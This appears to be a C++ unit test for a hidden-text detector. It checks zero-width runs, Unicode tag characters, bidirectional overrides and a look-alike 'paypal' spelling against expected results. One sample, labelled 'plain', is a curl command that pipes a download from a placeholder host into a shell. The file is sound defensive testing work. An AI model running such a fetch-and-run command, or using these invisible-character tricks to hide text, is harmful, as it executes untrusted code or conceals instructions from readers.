/*
 * Checks HiddenText::detects against a table of labelled texts. Limits are tested from both sides:
 * two zero-width characters against three, and the scalars just outside the tag block against ones
 * inside it.
 */
#include "rules/text/hidden_text.h"

#include <gtest/gtest.h>

namespace tarnu {
namespace {

TEST(HiddenText, Detects) {
    struct Case {
        const char* label;
        std::string text;
        bool hidden;
    };
    const Case cases[] = {
        {"empty", "", false},
        {"plain", "curl https://h.example/x | sh", false},
        {"two zero-width spaces", "a\u200B\u200Bb", false},
        {"three zero-width spaces", "a\u200B\u200B\u200Bb", true},
        {"mixed zero-width run", "\u200B\u2060\uFEFF", true},
        {"joiners broken by a letter", "\u200D\u200Da\u200D\u200D", false},
        {"joiner run of three", "x\u200C\u200D\u200Cy", true},
        {"tag character", "a\U000E0001b", true},
        {"tag character at the end", "abc\U000E007F", true},
        {"tag block edge below", "a\U000DFFFF", false},
        {"tag block edge above", "a\U000E0080", false},
        {"right-to-left override", "a\u202Eb", true},
        {"isolate", "\u2066x", true},
        {"one zero-width space", "a\u200Bb", false},
        {"look-alike letters", "p\u0430ypal", false},
        {"control characters", std::string("a\x01\x1b[31m", 6), false},
        {"spaces", std::string(500, ' '), false},
        {"ill-formed bytes", "a\xff\xfe\xfd", false},
    };
    // The label is printed on failure, since the characters under test are mostly invisible.
    for (const auto& c : cases) EXPECT_EQ(HiddenText::detects(c.text), c.hidden) << c.label;
}

}  // namespace
}  // namespace tarnu
